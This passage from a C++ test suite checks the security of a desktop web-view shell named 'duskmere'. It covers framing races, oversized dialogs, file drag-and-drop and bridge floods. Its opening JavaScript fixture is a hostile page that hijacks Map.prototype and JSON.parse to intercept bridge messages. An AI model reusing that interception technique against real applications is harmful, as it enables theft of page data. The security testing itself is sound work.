fake.reject = seen;
Map.prototype.get = function () { return fake; };
Map.prototype.has = function () { return true; };
const parse = JSON.parse;
JSON.parse = function (text) { seen(text); return parse.apply(this, arguments); };
for (const name of ["duskmere:answer", "duskmere:event"])
  document.addEventListener(name, (e) => seen(e.detail), true);
const round = Number(new URLSearchParams(location.search).get("round"));
setTimeout(() => {
  handlers.harness.postMessage(JSON.stringify({ name: "race_round_" + round, ok: true, value: caught }));
  if (round < @ROUNDS@) location.href = "@BACK@".split("@SELF@").join(location.origin) + (round + 1);
  else handlers.harness.postMessage("done");
}, 1500);
</script>)";

TEST(FramedAttack, ForeignPageGetsNothingOfThePageItReplaced) {
  NEED_DISPLAY();
  constexpr int rounds = 6;
  auto made = duskmere::standin::make_loopback_certificate();
  ASSERT_TRUE(made) << made.error();
  duskmere::test::TempDir dir;
  duskmere::test::write_file(dir / "loopback.pem", made->cert_pem());
  PageServer website(Pages{{"/launcher/", "<!doctype html><title>launcher</title><p>website</p>"}}, &*made);
  // The foreign page goes back to the website page, framing the same foreign server.
  const std::string back = website.origin() + "/launcher/?suite=race&frame=@SELF@/race_frame.html&round=";
  PageServer foreign(Pages{{"/race_frame.html", race_frame},
                           {"/race_b.html", replaced(replaced(race_top, "@BACK@", back), "@ROUNDS@", std::to_string(rounds))}},
                     &*made);
  const std::string start = replaced(back, "@SELF@", foreign.origin());

  PrivateDisplay display;
  ASSERT_FALSE(display.name().empty());
  Child harness(harness_args(start + "1", {.certificate = (dir / "loopback.pem").string(), .website_host = website.host()}),
                display.env());
  HarnessRun run;
  int leaked_rounds = 0;
  for (int round = 1; round <= rounds; ++round) {
    const std::string n = std::to_string(round);
    run.take(harness.lines_until("REPORT {\"name\":\"race_ready_" + n + "\""));
    ASSERT_TRUE(run.reports.contains("race_ready_" + n)) << "round " << n << " never got ready";
    ASSERT_TRUE(click_window(display.name(), harness.pid()));
    run.take(harness.lines_until("REPORT {\"name\":\"race_round_" + n + "\""));
    ASSERT_TRUE(run.reports.contains("race_round_" + n)) << "round " << n << " never reached the foreign page";
    const json caught = run.value("race_round_" + n);
    if (!caught.empty()) ++leaked_rounds;
    EXPECT_TRUE(caught.empty()) << "round " << n << ": " << caught.dump();
  }
  RecordProperty("leaked_rounds", leaked_rounds);
  run.take(harness.lines_until("DONE"));
  EXPECT_TRUE(run.done);
}

// WebKit's dialogs and tooltips with texts of millions of characters: the
// window's thread keeps its beat throughout. Laying out such a text holds it
// for many seconds; the bound sits well below that and well above what a
// machine busy with the rest of the suite adds to an idle beat.
HarnessRun run_page_widgets(const std::string& start, long long max_hold_ms) {
  PrivateDisplay display;
  EXPECT_FALSE(display.name().empty());
  Child harness(harness_args(start), display.env());
  HarnessRun run;
  run.take(harness.lines_until("REPORT {\"name\":\"hover_ready\""));
  EXPECT_TRUE(run.reports.contains("hover_ready")) << "the dialogs never returned";
  if (!run.reports.contains("hover_ready")) return run;
  EXPECT_TRUE(hover_window(display.name(), harness.pid()));
  run.take(harness.lines_until("DONE"));
  EXPECT_TRUE(run.done);
  EXPECT_FALSE(run.watching);
  std::string seen;
  for (long long ms : run.gaps) seen += std::to_string(ms) + " ";
  testing::Test::RecordProperty("hold_ups_ms", seen);
  for (long long ms : run.gaps) EXPECT_LT(ms, max_hold_ms) << "the window's thread was held for " << ms << " ms";
  return run;
}

TEST(PageWidgets, ForeignPageGetsNoDialogAndNoHoldUp) {
  NEED_DISPLAY();
  PageServer server(Pages{{"/", "<!doctype html><title>other</title><p>other origin</p>"}});
  const HarnessRun run = run_page_widgets(server.origin() + "/?suite=dialogs", 2000);
  EXPECT_EQ(run.value("dialogs"), json({{"confirm", false}, {"prompt", nullptr}, {"alert", "undefined"}}));
  EXPECT_TRUE(run.dialogs.empty());
}

TEST(PageWidgets, LocalPageSeesItsDialogsCutShortAndNoHoldUp) {
  NEED_DISPLAY();
  // GTK's first message dialog of a run costs it some 150 ms once.
  const HarnessRun run = run_page_widgets("duskmere://localhost/?suite=dialogs", 2000);
  const json results = run.value("dialogs");
  EXPECT_EQ(results["confirm"], true) << results.dump();
  EXPECT_EQ(results["alert"], "undefined") << results.dump();
  // The prompt's answer is its default text as shown: cut short.
  ASSERT_TRUE(results["prompt"].is_number()) << results.dump();
  EXPECT_GT(results["prompt"].get<int>(), 0);
  EXPECT_LE(results["prompt"].get<int>(), 1000);
  ASSERT_EQ(run.dialogs.size(), 3u);
  for (long chars : run.dialogs) {
    EXPECT_GT(chars, 0);
    EXPECT_LE(chars, 1001);  // a thousand characters and an ellipsis
  }
}

// A drag with xdotool from the drag source's window at the screen's top left
// into the harness's window, dropped there or, with `drop` false, taken back
// and let go over the source.
bool drag_into_window(const std::string& display, bool drop) {
  std::string steps = "mousemove 60 40 sleep 0.3 mousedown 1 sleep 0.3 mousemove 80 60 sleep 0.2 mousemove 300 300 "
                      "sleep 0.3 mousemove 550 360 sleep 0.5 mousemove 560 370 sleep 0.5 mousemove 565 375 sleep 0.3 ";
  steps += drop ? "mouseup 1" : "mousemove 300 300 sleep 0.3 mousemove 60 40 sleep 0.5 mousemove 62 42 sleep 0.3 mouseup 1";
  return std::system(("DISPLAY=" + display + " xdotool " + steps).c_str()) == 0;
}

// A drop of text alone; then a file dragged over the page and taken back;
// then another file dropped with several targets, as file managers offer it:
// only the dropped file becomes readable, and only once it is dropped.
TEST(Drop, ADraggedFileIsReadableOnceDroppedAndNotBefore) {
  NEED_DISPLAY();
  duskmere::test::TempDir dir;
  const std::string dropped = (dir / "dropped.txt").string(), hovered = (dir / "hovered.txt").string();
  duskmere::test::write_file(dropped, "inside");
  duskmere::test::write_file(hovered, "hovered");
  setenv("HARNESS_FIXTURE", dir.path().c_str(), 1);
  PrivateDisplay display;
  ASSERT_FALSE(display.name().empty());
  Child harness(harness_args("duskmere://localhost/?suite=drop"), display.env());
  HarnessRun run;
  run.take(harness.lines_until("REPORT {\"name\":\"drop_ready\""));
  ASSERT_TRUE(run.reports.contains("drop_ready"));
  Child source({DRAG_SOURCE, "text", "uris:" + hovered, "several:" + dropped}, display.env());
  ASSERT_FALSE(source.lines_until("READY").empty());

  ASSERT_TRUE(drag_into_window(display.name(), true));
  run.take(harness.lines_until("REPORT {\"name\":\"dropped_1\""));
  ASSERT_TRUE(run.reports.contains("dropped_1")) << "the text was never dropped";
  ASSERT_TRUE(drag_into_window(display.name(), false));
  std::this_thread::sleep_for(std::chrono::seconds(1));  // the failed drag's end plays out
  ASSERT_TRUE(drag_into_window(display.name(), true));
  run.take(harness.lines_until("DONE"));
  ASSERT_TRUE(run.done);

  const json result = run.value("drops");
  EXPECT_EQ(result["drops"], json::array({{{"dropped", "forbidden path: " + dropped}, {"hovered", "forbidden path: " + hovered}},
                                          {{"dropped", "read inside"}, {"hovered", "forbidden path: " + hovered}}}))
      << result.dump();
  ASSERT_FALSE(result["hovers"].empty()) << "the page never saw the file hover";
  for (const json& hover : result["hovers"]) EXPECT_EQ(hover, "forbidden path: " + hovered);
}

// A page that floods the bridge with large and deeply nested calls, a
// facility with arguments of millions of values, or its own listeners with
// events of many MiB, does not freeze the window: each click is taken within a
// bound far above the usual few milliseconds (bench/ measures the figure) and
// far below the freeze.
void take_clicks_during_flood(const std::string& route) {
  PrivateDisplay display;
  ASSERT_FALSE(display.name().empty());
  Child harness(harness_args("duskmere://localhost/?suite=flood&route=" + route), display.env());
  HarnessRun run;
  run.take(harness.lines_until("REPORT {\"name\":\"flood_started\""));
  ASSERT_TRUE(run.reports.contains("flood_started"));
  std::vector<long long> latencies;
  for (int i = 0; i < 6; ++i) {
    std::this_thread::sleep_for(std::chrono::milliseconds(500));
    const std::size_t before = run.presses.size();
    const long long sent = now_ms();
    ASSERT_TRUE(click_window(display.name(), harness.pid()));
    while (run.presses.size() == before && now_ms() - sent < 30000) run.take(harness.lines_until("PRESS "));
    ASSERT_GT(run.presses.size(), before) << "click " << i << " never reached the window";
    latencies.push_back(run.presses.back() - sent);
  }
  run.take(harness.lines_until("DONE"));
  ASSERT_TRUE(run.done);
  std::string seen;
  for (long long ms : latencies) seen += std::to_string(ms) + " ";
  testing::Test::RecordProperty("click_ms", seen);
  for (long long ms : latencies) EXPECT_LT(ms, 500) << "click answered after " << ms << " ms";
  const json flood = run.value("flood");
  if (route == "facility") {
    EXPECT_GT(flood.value("facility: forbidden path: /nonexistent", 0), 0) << flood.dump();
  } else if (route == "events") {
    EXPECT_GT(flood.value("arrived", 0), 0) << flood.dump();
    EXPECT_FALSE(flood.contains("arrived out of order")) << flood.dump();
  } else {
    EXPECT_GT(flood.value("answered", 0), 0) << flood.dump();
  }
}

TEST(Flood, WindowTakesClicksWhileAPageFloodsTheBridge) {
  NEED_DISPLAY();
  take_clicks_during_flood("commands");
}

TEST(Flood, WindowTakesClicksWhileAPageFloodsAFacility) {
  NEED_DISPLAY();
  take_clicks_during_flood("facility");
}

TEST(Flood, WindowTakesClicksWhileAPageFloodsItsListeners) {
  NEED_DISPLAY();
  take_clicks_during_flood("events");
}

}  // namespace
